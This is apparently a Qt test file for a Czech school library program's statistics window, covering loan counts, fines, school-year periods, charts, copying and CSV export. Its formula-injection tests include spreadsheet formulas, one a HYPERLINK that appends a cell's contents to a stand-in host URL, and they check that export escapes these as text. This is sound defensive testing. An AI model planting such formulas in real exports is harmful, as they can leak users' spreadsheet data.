// "Statistiky": the numbers of a period against counts made by SQL on a generated library, the window's
// tables, the note on payments recorded, copying, and the CSV bytes a spreadsheet reads.
#include "data/db/database.h"
#include "data/db/schema.h"
#include "data/lending/circulation.h"
#include "data/lending/payments.h"
#include "data/library/backups.h"
#include "data/school/csv_export.h"
#include "data/school/school_year.h"
#include "data/school/statistics.h"
#include "reviews/statistics_window.h"
#include "support/desk.h"
#include "support/gui_test.h"
#include "ui/file_dialog.h"

#include <QApplication>
#include <QBarCategoryAxis>
#include <QBarSeries>
#include <QBarSet>
#include <QChart>
#include <QChartView>
#include <QClipboard>
#include <QDateEdit>
#include <QLabel>
#include <QProcess>
#include <QPushButton>
#include <QSqlError>
#include <QSqlQuery>
#include <QTabWidget>
#include <QTableWidget>
#include <QtTest>

namespace {

using Counts = std::map<QString, int64_t>;

// Values by key (the first column) of a query with positional parameters.
Counts countsBy(const QString& sql, const QVariantList& params)
{
    QSqlQuery q;
    q.prepare(sql);
    for (const QVariant& p : params)
        q.addBindValue(p);
    if (!q.exec()) qWarning() << q.lastError().text();
    Counts counts;
    while (q.next())
        counts[q.value(0).toString()] = q.value(1).toLongLong();
    return counts;
}

QStringList columnOf(QTableWidget* table, int column)
{
    QStringList cells;
    for (int r = 0; r < table->rowCount(); ++r)
        cells << table->item(r, column)->text();
    return cells;
}

// The chart on a page as the user sees it: its title, its categories, and the values of each set of bars.
QStringList chartOn(QWidget* page)
{
    const QList<QChartView*> views = page->findChildren<QChartView*>();
    if (views.size() != 1) return {QString("%1 charts").arg(views.size())};
    const QChart* chart = views.front()->chart();
    QStringList seen{chart->title()};
    for (QAbstractAxis* axis : chart->axes())
        if (auto* categories = qobject_cast<QBarCategoryAxis*>(axis)) seen << categories->categories().join(' ');
    for (QBarSet* set : static_cast<QAbstractBarSeries*>(chart->series().front())->barSets()) {
        QStringList values;
        for (int i = 0; i < set->count(); ++i)
            values << QString::number(set->at(i));
        seen << set->label() + ": " + values.join(' ');
    }
    return seen;
}

} // namespace

class TestStatistics : public GuiTest {
    Q_OBJECT
  private slots:
    // The generator's demo library, a year of loans and returns, its debtors' payments: every number of the
    // statistics as SQL counts it on its own.
    void numbersMatchSqlCounts()
    {
        QTemporaryDir generated;
        const QString generator = qEnvironmentVariable("LENDORA_BINARY_DIR") + "/lendora_generate";
        QCOMPARE(QProcess::execute(generator, {"--size", "demo", "--seed", "3", generated.path()}), 0);
        QLocale::setDefault(QLocale(QLocale::Czech, QLocale::Czechia));
        openDatabase(generated.filePath(kDatabaseFile));
        const auto closer = qScopeGuard([] { closeDatabase(); });

        const QDate last =
            QDate::fromString(LibraryFixture::scalar("SELECT max(Datum_Pujc) FROM historie").toString(), Qt::ISODate);
        const Period period{last.addMonths(-11).addDays(1 - last.day()), last};
        const QDate day = last.addDays(1);
        const LibraryStatistics s = libraryStatistics(period, day);
        const QVariantList between = {period.from.toString(Qt::ISODate), period.to.toString(Qt::ISODate)};

        // Loans per month: twelve months, each counted.
        const Counts loans = countsBy("SELECT strftime('%Y-%m', Datum_Pujc), count(*) FROM historie"
                                      " WHERE Datum_Pujc >= ? AND Datum_Pujc <= ? GROUP BY 1",
                                      between);
        QCOMPARE(s.loansPerMonth.size(), size_t(12));
        int64_t total = 0;
        for (const MonthLoans& m : s.loansPerMonth) {
            QCOMPARE(m.loans, loans.count(m.month.toString("yyyy-MM")) ? loans.at(m.month.toString("yyyy-MM")) : 0);
            total += m.loans;
        }
        QVERIFY(total > 200);
        QCOMPARE(total, LibraryFixture::scalar(
                            "SELECT count(*) FROM historie WHERE Datum_Pujc >= ? AND Datum_Pujc <= ?", between)
                            .toLongLong());

        // The most lent titles: each count right, in order, and no title left out lent more than the last.
        QCOMPARE(s.topTitles.size(), size_t(kTopTitles));
        QStringList listed;
        for (size_t i = 0; i < s.topTitles.size(); ++i) {
            const TitleLoans& t = s.topTitles[i];
            QCOMPARE(t.loans, LibraryFixture::scalar("SELECT count(*) FROM historie h JOIN media m ON m.ID_Media ="
                                                     " h.ID_Media WHERE m.Nazev = ? AND m.Autor = ? AND"
                                                     " h.Datum_Pujc >= ? AND h.Datum_Pujc <= ?",
                                                     QVariantList{t.nazev, t.autor} + between)
                                  .toLongLong());
            if (i > 0) QVERIFY(t.loans <= s.topTitles[i - 1].loans);
            listed << t.nazev + "\t" + t.autor;
        }
        const Counts titles = countsBy("SELECT m.Nazev || char(9) || m.Autor, count(*) FROM historie h JOIN media m"
                                       " ON m.ID_Media = h.ID_Media WHERE h.Datum_Pujc >= ? AND h.Datum_Pujc <= ?"
                                       " GROUP BY m.Nazev, m.Autor",
                                       between);
        for (const auto& [title, count] : titles)
            if (!listed.contains(title)) QVERIFY2(count <= s.topTitles.back().loans, qPrintable(title));

        // Classes: loans and overdue loans of each, all loans of the period among them.
        int64_t byClasses = 0;
        int64_t overdueSeen = 0;
        for (const ClassLoans& c : s.classes) {
            QVERIFY(!c.removed);
            const QVariantList params = QVariantList{c.trida} + between;
            QCOMPARE(c.loans, LibraryFixture::scalar("SELECT count(*) FROM historie WHERE ID_Osoby IN (SELECT ID_Osoby"
                                                     " FROM zakaznici WHERE Trida = ?) AND Datum_Pujc >= ? AND"
                                                     " Datum_Pujc <= ?",
                                                     params)
                                  .toLongLong());
            QCOMPARE(c.overdue,
                     LibraryFixture::scalar("SELECT count(*) FROM historie WHERE ID_Osoby IN (SELECT ID_Osoby FROM"
                                            " zakaznici WHERE Trida = ?) AND Datum_Pujc >= ? AND Datum_Pujc <= ? AND"
                                            " (Datum_Vrac > Ma_Vratit OR (Datum_Vrac IS NULL AND Ma_Vratit < ?))",
                                            params + QVariantList{day.toString(Qt::ISODate)})
                         .toLongLong());
            byClasses += c.loans;
            overdueSeen += c.overdue;
        }
        QCOMPARE(byClasses, total);
        QVERIFY(overdueSeen > 0);

        // Fines by the month of the return, payments by their day.
        const Counts fines = countsBy("SELECT strftime('%Y-%m', Datum_Vrac), sum(Pokuta) FROM historie"
                                      " WHERE Datum_Vrac >= ? AND Datum_Vrac <= ? GROUP BY 1",
                                      between);
        const Counts paid = countsBy("SELECT strftime('%Y-%m', Datum), sum(Castka) FROM platby"
                                     " WHERE Datum >= ? AND Datum <= ? GROUP BY 1",
                                     between);
        QCOMPARE(s.money.size(), size_t(12));
        int64_t finesSeen = 0;
        for (const MonthMoney& m : s.money) {
            const QString key = m.month.toString("yyyy-MM");
            QCOMPARE(m.fines, fines.count(key) ? fines.at(key) : 0);
            QCOMPARE(m.paid, paid.count(key) ? paid.at(key) : 0);
            finesSeen += m.fines;
        }
        QVERIFY(finesSeen > 0);
    }

    // A period that cuts its first and last month; titles of equal counts, one of them lent as two copies;
    // a medium and a pupil no longer in the library; a pupil with no class; loans on time, late, still out
    // past the due date or before it, and with no due date.
    void periodCutsMonthsAndKeepsTheOrder()
    {
        LibraryFixture f(QDate(2026, 12, 16));
        const int a5 = f.addCustomer("5.A", "Malá", "Ema");
        const int a10 = f.addCustomer("10.A", "Velký", "Petr");
        const int noClass = f.addCustomer("", "Nová", "Jana");
        const int gone = f.addCustomer("9.B", "Pryč", "Adam");
        const int zuby1 = f.addMedium("Zuby", "Novák");
        const int zuby2 = f.addMedium("Zuby", "Novák");
        const int cuk = f.addMedium("Čuk", "Novák");
        const int ostrov = f.addMedium("Ostrov", "Adam");
        const int ostrovNoAuthor = f.addMedium("Ostrov");
        const int discarded = f.addMedium("Vyřazená");
        LibraryFixture::exec("UPDATE media SET Autor = NULL WHERE ID_Media = ?", {ostrovNoAuthor});
        const auto d = [](int month, int day) { return QDate(2026, month, day); };
        f.addLoan(a5, zuby1, d(9, 14), d(9, 15), "Opožděně", d(9, 16), 2); // lent the day before, fined inside
        f.addLoan(a5, zuby1, d(9, 15), d(9, 29), "OK", d(9, 20), 0);
        f.addLoan(a10, zuby2, d(10, 1), d(10, 15), "Opožděně", d(10, 20), 5);
        f.addLoan(a10, cuk, d(10, 2), d(10, 16), "OK", d(10, 16), 0);
        f.addLoan(a10, ostrov, d(10, 3), QDate(), "Nevráceno");
        f.addLoan(noClass, cuk, d(11, 10), d(11, 24), "Nevráceno");
        f.addLoan(gone, ostrov, d(10, 5), d(12, 20), "Nevráceno");
        f.addLoan(gone, ostrovNoAuthor, d(10, 6), d(10, 20), "Opožděně", d(11, 11), 7); // fined the day after
        f.addLoan(noClass, ostrovNoAuthor, d(10, 7), d(10, 21), "OK", d(10, 21), 0);
        f.addLoan(a5, discarded, d(11, 3), d(11, 5), "Opožděně", d(11, 8), 3);
        f.addLoan(a5, discarded, d(11, 4), d(11, 18), "OK", d(11, 10), 0);
        f.addLoan(a5, discarded, d(11, 5), d(11, 19), "Nevráceno");
        f.addLoan(a5, zuby1, d(11, 11), d(11, 25), "Nevráceno"); // the day after
        LibraryFixture::exec("DELETE FROM zakaznici WHERE ID_Osoby = ?", {gone});
        LibraryFixture::exec("DELETE FROM media WHERE ID_Media = ?", {discarded});
        LibraryFixture::exec("INSERT INTO platby (ID_Osoby, Datum, Castka) VALUES (?, '2026-10-31', 40),"
                             " (?, '2026-11-11', 15)",
                             {a5, a5});

        const LibraryStatistics s = libraryStatistics({d(9, 15), d(11, 10)}, d(12, 16));
        QStringList months, titles, classes, money;
        for (const MonthLoans& m : s.loansPerMonth)
            months << QString("%1 %2").arg(m.month.toString(Qt::ISODate)).arg(m.loans);
        for (const TitleLoans& t : s.topTitles)
            titles << QString("%1|%2|%3").arg(t.nazev, t.autor).arg(t.loans);
        for (const ClassLoans& c : s.classes)
            classes << QString("%1|%2|%3|%4").arg(c.trida).arg(c.removed).arg(c.loans).arg(c.overdue);
        for (const MonthMoney& m : s.money)
            money << QString("%1 %2 %3").arg(m.month.toString(Qt::ISODate)).arg(m.fines).arg(m.paid);
        QCOMPARE(months, QStringList({"2026-09-01 1", "2026-10-01 6", "2026-11-01 4"}));
        // Equal counts by name and author as bytes ("Z" before "Č"), a missing author first; the medium no
        // longer in the library is left out, its loans count in the months and in its pupil's class.
        QCOMPARE(titles, QStringList({"Ostrov||2", "Ostrov|Adam|2", "Zuby|Novák|2", "Čuk|Novák|2"}));
        QCOMPARE(classes, QStringList({"5.A|0|4|2", "10.A|0|3|1", "|0|2|1", "|1|2|1"}));
        QCOMPARE(money, QStringList({"2026-09-01 2 0", "2026-10-01 5 40", "2026-11-01 3 0"}));
    }

    void schoolYears_data()
    {
        QTest::addColumn<QDate>("day");
        QTest::addColumn<QDate>("from");
        QTest::addColumn<QDate>("to");
        // clang-format off
        QTest::newRow("December")   << QDate(2026, 12, 16) << QDate(2026, 9, 1) << QDate(2027, 8, 31);
        QTest::newRow("1 September") << QDate(2026, 9, 1)  << QDate(2026, 9, 1) << QDate(2027, 8, 31);
        QTest::newRow("31 August")  << QDate(2026, 8, 31)  << QDate(2025, 9, 1) << QDate(2026, 8, 31);
        QTest::newRow("January")    << QDate(2027, 1, 1)   << QDate(2026, 9, 1) << QDate(2027, 8, 31);
        // clang-format on
    }

    void schoolYears()
    {
        QFETCH(QDate, day);
        QFETCH(QDate, from);
        QFETCH(QDate, to);
        const Period p = schoolYearOf(day);
        QCOMPARE(p.from, from);
        QCOMPARE(p.to, to);
    }

    void csvBytes_data()
    {
        QTest::addColumn<QStringList>("row");
        QTest::addColumn<QByteArray>("line");
        // clang-format off
        QTest::newRow("plain")        << QStringList{"5.A", "12"}               << QByteArray("5.A;12\r\n");
        QTest::newRow("Czech")        << QStringList{"Příliš žluťoučký kůň", ""} << QByteArray("P\xC5\x99\xC3\xADli\xC5\xA1 \xC5\xBElu\xC5\xA5ou\xC4\x8Dk\xC3\xBD k\xC5\xAF\xC5\x88;\r\n");
        QTest::newRow("separator")    << QStringList{"Čuk; Gek", "3"}           << QByteArray("\"\xC4\x8Cuk; Gek\";3\r\n");
        QTest::newRow("quotes")       << QStringList{"\"Ostrov\"", "1"}         << QByteArray("\"\"\"Ostrov\"\"\";1\r\n");
        QTest::newRow("line break")   << QStringList{"a\nb", "1"}               << QByteArray("\"a\nb\";1\r\n");
        QTest::newRow("comma kept")   << QStringList{"Jan, Petr", "2"}          << QByteArray("Jan, Petr;2\r\n");
        // What a spreadsheet would run stays text; a number stays a number.
        QTest::newRow("formula")      << QStringList{"=1+1", "-5"}               << QByteArray("'=1+1;-5\r\n");
        QTest::newRow("plus, at")     << QStringList{"+420 777", "@SUM(A1)"}     << QByteArray("'+420 777;'@SUM(A1)\r\n");
        QTest::newRow("minus text")   << QStringList{"-1+1", "-3,5"}             << QByteArray("'-1+1;-3,5\r\n");
        QTest::newRow("tab, CR")      << QStringList{"\t=1", "\r=1"}             << QByteArray("'\t=1;\"'\r=1\"\r\n");
        QTest::newRow("inside only")  << QStringList{"Kniha =1+1", "1-2"}        << QByteArray("Kniha =1+1;1-2\r\n");
        // clang-format on
    }

    void csvBytes()
    {
        QFETCH(QStringList, row);
        QFETCH(QByteArray, line);
        QCOMPARE(::csvBytes({"Název", "Výpůjček"}, {row}),
                 QByteArray("\xEF\xBB\xBFN\xC3\xA1zev;V\xC3\xBDp\xC5\xAFj\xC4\x8D"
                            "ek\r\n") +
                     line);
    }

    // A small library in the window: the school year by default, its tables, the note on payments recorded
    // only lately, the copy of a table and of a selection, and its CSV file.
    void windowShowsTheSchoolYear()
    {
        LibraryFixture f(QDate(2026, 12, 16));
        const int novak = f.addCustomer("10.A", "Novák", "Jan", 0, 40);
        const int cerna = f.addCustomer("2.A", "Černá", "Eva");
        const int ostrov = f.addMedium("Ostrov");
        const int hrad = f.addMedium("Hrad");
        f.addLoan(novak, ostrov, QDate(2026, 8, 20), QDate(2026, 9, 3), "OK", QDate(2026, 9, 1), 0); // last year
        f.addLoan(novak, ostrov, QDate(2026, 9, 10), QDate(2026, 9, 24), "Opožděně", QDate(2026, 10, 2), 8);
        f.addLoan(cerna, ostrov, QDate(2026, 10, 5), QDate(2026, 10, 19), "OK", QDate(2026, 10, 9), 0);
        f.addLoan(cerna, hrad, QDate(2026, 11, 20), QDate(2026, 12, 4), "Nevráceno");
        recordPayment(novak, 40);

        TFStatistiky w(QDate(2026, 12, 16), nullptr);
        QCOMPARE(control<QDateEdit>(&w, "deOd")->date(), QDate(2026, 9, 1));
        QCOMPARE(control<QDateEdit>(&w, "deDo")->date(), QDate(2027, 8, 31));
        auto* months = control<QTableWidget>(&w, "tblVypujcky");
        QCOMPARE(months->rowCount(), 13);
        QCOMPARE(columnOf(months, 1), QStringList({"1", "1", "1", "0", "0", "0", "0", "0", "0", "0", "0", "0", "3"}));
        QCOMPARE(rowOf(months, 0), QStringList({"září 2026", "1"}));
        QCOMPARE(rowOf(months, 12), QStringList({"Celkem", "3"}));
        auto* titles = control<QTableWidget>(&w, "tblTituly");
        QCOMPARE(titles->rowCount(), 2);
        QCOMPARE(rowOf(titles, 0), QStringList({"1", "Ostrov", "Autor", "2"}));
        auto* classes = control<QTableWidget>(&w, "tblTridy");
        QCOMPARE(rowOf(classes, 0), QStringList({"2.A", "2", "1"}));
        QCOMPARE(rowOf(classes, 1), QStringList({"10.A", "1", "1"}));
        auto* money = control<QTableWidget>(&w, "tblPenize");
        QCOMPARE(rowOf(money, 1), QStringList({"říjen 2026", "8", "0"}));
        QCOMPARE(rowOf(money, 3), QStringList({"prosinec 2026", "0", "40"}));
        QCOMPARE(rowOf(money, 12), QStringList({"Celkem", "8", "40"}));
        QCOMPARE(control<QLabel>(&w, "lblUhrady")->text(),
                 QString("Úhrady dluhů se zaznamenávají od 16.12.2026; dřívější úhrady nejsou známy."));

        // A shorter period: the months it has, the note gone once it starts with the record.
        control<QDateEdit>(&w, "deOd")->setDate(QDate(2026, 12, 16));
        QCOMPARE(months->rowCount(), 9 + 1);
        QCOMPARE(rowOf(months, 9), QStringList({"Celkem", "0"}));
        QCOMPARE(control<QLabel>(&w, "lblUhrady")->text(), QString());
        control<QPushButton>(&w, "btnSkolniRok")->click();
        QCOMPARE(control<QDateEdit>(&w, "deOd")->date(), QDate(2026, 9, 1));
        QCOMPARE(months->rowCount(), 13);

        // The button copies the table of the page shown with its header; Ctrl+C the cells selected.
        control<QTabWidget>(&w, "Stranky")->setCurrentIndex(2);
        control<QPushButton>(&w, "btnKopirovat")->click();
        QCOMPARE(QApplication::clipboard()->text(), QString("Třída\tVýpůjček\tPo termínu\n2.A\t2\t1\n10.A\t1\t1\n"));
        w.show();
        QVERIFY(QTest::qWaitForWindowExposed(&w));
        classes->setFocus();
        classes->setRangeSelected(QTableWidgetSelectionRange(1, 0, 1, 1), true);
        QTest::keyClick(classes, Qt::Key_C, Qt::ControlModifier);
        QCOMPARE(QApplication::clipboard()->text(), QString("10.A\t1\n"));

        const QString file = f.path() + "/tridy.csv";
        boxes().answer(true);
        fileDialog::setNextFileName(file);
        control<QPushButton>(w, "btnCsv")->click();
        QCOMPARE(boxes().take().value(0).text, QString("Tabulka je uložena v souboru \"%1\".").arg(file));
        QFile csv(file);
        QVERIFY(csv.open(QIODevice::ReadOnly));
        QCOMPARE(csv.readAll(), QByteArray("\xEF\xBB\xBFT\xC5\x99\xC3\xAD"
                                           "da;V\xC3\xBDp\xC5\xAFj\xC4\x8D"
                                           "ek;Po term\xC3\xADnu\r\n"
                                           "2.A;2;1\r\n10.A;1;1\r\n"));
    }

    // A title and an author that a spreadsheet would run as formulas reach it as text, by the button, by Ctrl+C
    // and in the CSV file; the numbers beside them stay numbers.
    void formulasReachTheSpreadsheetAsText()
    {
        LibraryFixture f(QDate(2026, 12, 16));
        const int novak = f.addCustomer("5.A", "Novák", "Jan");
        const int link = f.addMedium("=HYPERLINK(\"http://x.example/?\"&A1;\"Klikni\")", "=1+1");
        f.addLoan(novak, link, QDate(2026, 10, 5), QDate(2026, 10, 19), "OK", QDate(2026, 10, 9), 0);

        TFStatistiky w(QDate(2026, 12, 16), nullptr);
        control<QTabWidget>(&w, "Stranky")->setCurrentIndex(1);
        control<QPushButton>(&w, "btnKopirovat")->click();
        QCOMPARE(QApplication::clipboard()->text(),
                 QString("Pořadí\tNázev\tAutor\tVýpůjček\n"
                         "1\t'=HYPERLINK(\"http://x.example/?\"&A1;\"Klikni\")\t'=1+1\t1\n"));
        w.show();
        QVERIFY(QTest::qWaitForWindowExposed(&w));
        auto* titles = control<QTableWidget>(&w, "tblTituly");
        titles->setFocus();
        titles->setRangeSelected(QTableWidgetSelectionRange(0, 1, 0, 2), true);
        QTest::keyClick(titles, Qt::Key_C, Qt::ControlModifier);
        QCOMPARE(QApplication::clipboard()->text(),
                 QString("'=HYPERLINK(\"http://x.example/?\"&A1;\"Klikni\")\t'=1+1\n"));

        const QString file = f.path() + "/tituly.csv";
        boxes().answer(true);
        fileDialog::setNextFileName(file);
        control<QPushButton>(&w, "btnCsv")->click();
        QCOMPARE(boxes().take().size(), 1);
        QCOMPARE(bytesOf(file),
                 "\xEF\xBB\xBF" + QString("Pořadí;Název;Autor;Výpůjček\r\n"
                                          "1;\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1;\"\"Klikni\"\")\";'=1+1;1\r\n")
                                      .toUtf8());
    }

    // A loan counts under the class its pupil was in when he borrowed, also after the new school year moved
    // him up; a loan recorded without its class under the pupil's class now.
    void classesCountedByTheClassOfTheLend()
    {
        LibraryFixture f(QDate(2026, 12, 16));
        const int fifth = f.addCustomer("5.A", "Novák", "Jan");
        const int seventh = f.addCustomer("7.B", "Černá", "Eva");
        Query q;
        QVERIFY(!lendMedium(q, {fifth, "Novák Jan", f.addMedium("Ostrov"), "Ostrov", QDate(2027, 1, 5)}));
        f.addLoan(seventh, f.addMedium("Hrad"), QDate(2026, 12, 1), QDate(2026, 12, 15), "Nevráceno");
        QCOMPARE(LibraryFixture::scalar("SELECT Trida_Pujc FROM historie WHERE ID_Osoby = ?", {fifth}).toString(),
                 QString("5.A"));
        applySchoolYear(9, true);
        QCOMPARE(LibraryFixture::scalar("SELECT Trida FROM zakaznici WHERE ID_Osoby = ?", {fifth}).toString(),
                 QString("6.A"));

        TFStatistiky w(QDate(2026, 12, 16), nullptr);
        auto* classes = control<QTableWidget>(&w, "tblTridy");
        QCOMPARE(classes->rowCount(), 2);
        QCOMPARE(rowOf(classes, 0), QStringList({"5.A", "1", "0"}));
        QCOMPARE(rowOf(classes, 1), QStringList({"8.B", "1", "1"}));
    }

    // A library of the version before the class of a loan was recorded: its loans take the pupil's class as it is
    // when the library is opened; those of pupils no longer there stay without one.
    void loansRecordedBeforeTheirClassWas()
    {
        LibraryFixture f(QDate(2026, 12, 16));
        makeLibraryOfVersion(schemaVersionAfter("třída výpůjčky") - 1);
        const int novak = f.addCustomer("5.A", "Novák", "Jan");
        f.addLoan(novak, f.addMedium("Ostrov"), QDate(2026, 10, 1), QDate(2026, 10, 15), "OK", QDate(2026, 10, 9), 0);
        f.addLoan(99, f.addMedium("Hrad"), QDate(2026, 10, 2), QDate(2026, 10, 16), "OK", QDate(2026, 10, 9), 0);
        closeDatabase();
        openLibrary();
        QCOMPARE(LibraryFixture::scalar("SELECT group_concat(ifnull(Trida_Pujc, '-'), '|') FROM"
                                        " (SELECT Trida_Pujc FROM historie ORDER BY ID_Vypujcky)")
                     .toString(),
                 QString("5.A|-"));
        const LibraryStatistics s = libraryStatistics(schoolYearOf(QDate(2026, 12, 16)), QDate(2026, 12, 16));
        QCOMPARE(s.classes.size(), size_t(2));
        QCOMPARE(s.classes[0].trida, QString("5.A"));
        QVERIFY(s.classes[1].removed);
    }

    // Each page shows the chart of the numbers on screen, also a page first opened after the period changed.
    void chartsFollowThePeriod()
    {
        LibraryFixture f(QDate(2026, 12, 16));
        const int novak = f.addCustomer("10.A", "Novák", "Jan");
        const int cerna = f.addCustomer("2.A", "Černá", "Eva");
        const int ostrov = f.addMedium("Ostrov");
        f.addLoan(novak, ostrov, QDate(2026, 9, 10), QDate(2026, 9, 24), "Opožděně", QDate(2026, 10, 2), 8);
        f.addLoan(cerna, ostrov, QDate(2026, 10, 5), QDate(2026, 10, 19), "OK", QDate(2026, 10, 9), 0);
        f.addLoan(cerna, ostrov, QDate(2026, 11, 20), QDate(2026, 12, 4), "Nevráceno");

        TFStatistiky w(QDate(2026, 12, 16), nullptr);
        w.show();
        QVERIFY(QTest::qWaitForWindowExposed(&w));
        auto* pages = control<QTabWidget>(&w, "Stranky");
        QCOMPARE(chartOn(pages->widget(0)),
                 QStringList({"Výpůjčky po měsících", "9/26 10/26 11/26 12/26 1/27 2/27 3/27 4/27 5/27 6/27 7/27 8/27",
                              "Výpůjčky: 1 1 1 0 0 0 0 0 0 0 0 0"}));
        pages->setCurrentIndex(2);
        QCOMPARE(chartOn(pages->widget(2)), QStringList({"Výpůjčky a výpůjčky po termínu podle tříd", "2.A 10.A",
                                                         "Výpůjčky: 2 1", "Po termínu: 1 1"}));

        pages->setCurrentIndex(0);
        control<QDateEdit>(&w, "deOd")->setDate(QDate(2026, 10, 1));
        QCOMPARE(chartOn(pages->widget(0)).mid(2), QStringList({"Výpůjčky: 1 1 0 0 0 0 0 0 0 0 0"}));
        pages->setCurrentIndex(2);
        QCOMPARE(chartOn(pages->widget(2)).mid(1), QStringList({"2.A", "Výpůjčky: 2", "Po termínu: 1"}));
        pages->setCurrentIndex(3);
        QCOMPARE(chartOn(pages->widget(3)).mid(2, 1), QStringList({"Pokuty: 8 0 0 0 0 0 0 0 0 0 0"}));
    }

    // No payment recorded: the record is empty, or the library has none (it could not be written since the
    // record began, as a read-only copy): the same note, and no error.
    void noPaymentRecordedYet_data()
    {
        QTest::addColumn<bool>("withoutTheRecord");
        QTest::newRow("empty record") << false;
        QTest::newRow("library without the record") << true;
    }
    void noPaymentRecordedYet()
    {
        QFETCH(bool, withoutTheRecord);
        LibraryFixture f(QDate(2026, 12, 16));
        if (withoutTheRecord) LibraryFixture::exec("DROP TABLE platby");
        QVERIFY(!firstRecordedPayment().isValid());
        TFStatistiky w(QDate(2026, 12, 16), nullptr);
        QCOMPARE(control<QLabel>(&w, "lblUhrady")->text(),
                 QString("Zatím není zaznamenána žádná úhrada. Úhrady dluhů se zaznamenávají po dnech od této verze "
                         "programu; dřívější úhrady nejsou známy."));
        QCOMPARE(control<QTableWidget>(&w, "tblTituly")->rowCount(), 0);
        QCOMPARE(control<QTableWidget>(&w, "tblTridy")->rowCount(), 0);
    }
};

QTEST_MAIN(TestStatistics)
#include "test_statistics.moc"
